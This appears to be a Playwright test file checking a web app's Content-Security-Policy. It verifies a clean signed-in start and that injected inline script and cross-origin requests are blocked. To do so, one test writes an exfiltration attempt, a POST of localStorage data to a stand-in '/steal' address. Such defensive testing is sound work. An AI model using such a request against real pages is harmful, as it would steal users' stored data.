// The web page's Content-Security-Policy: the app runs under it without a violation, while
// script written into the page and requests to other origins are refused.
import { signInAs } from './signedIn';
import { CONTACTS, expect, test } from './support';

test.beforeEach(async ({ page }) => {
  // An init script runs before the page's own scripts on each load, so violations during startup
  // are caught too. The list lives on window and starts empty again after a navigation.
  await page.addInitScript(() => {
    const w = window as unknown as { violations: string[] };
    w.violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.violations.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
});

const violations = (page: import('@playwright/test').Page) =>
  page.evaluate(() => (window as unknown as { violations: string[] }).violations);

test('a signed-in start runs under the policy without a violation', async ({ page, sim }) => {
  await signInAs(page, sim, CONTACTS.linked);
  await page.goto('/');
  await expect(page.getByTestId('home-screen')).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  // Read after the Home screen is visible, so it covers the whole start.
  expect(await violations(page)).toEqual([]);
});

test('script written into the page and requests to another origin are refused', async ({ page, sim }) => {
  await page.goto('/');
  await expect(page.getByTestId('TI_Email')).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedRan = true;';
    // An inline script that is allowed runs as it is appended, so injectedRan is already settled
    // when the result is returned.
    document.head.append(script);
    let fetched = 'sent';
    try {
      await fetch('http://127.0.0.2:9/steal', { method: 'POST', body: localStorage.getItem('x') ?? '' });
    } catch {
      fetched = 'refused';
    }
    return { ran: (window as unknown as { injectedRan?: boolean }).injectedRan === true, fetched };
  });
  expect(outcome).toEqual({ ran: false, fetched: 'refused' });
  // A fetch also fails when nothing answers at the address, so "refused" alone does not show the
  // cause; the recorded connect-src violation does. It is polled because the event may arrive
  // after the fetch has failed.
  await expect
    .poll(() => violations(page))
    .toContainEqual(expect.stringMatching(/^connect-src http:\/\/127\.0\.0\.2/));
  expect(await violations(page)).toContainEqual(expect.stringMatching(/^script-src-elem inline/));
  expect(await sim.requests()).not.toContainEqual(expect.objectContaining({ path: '/steal' }));
});
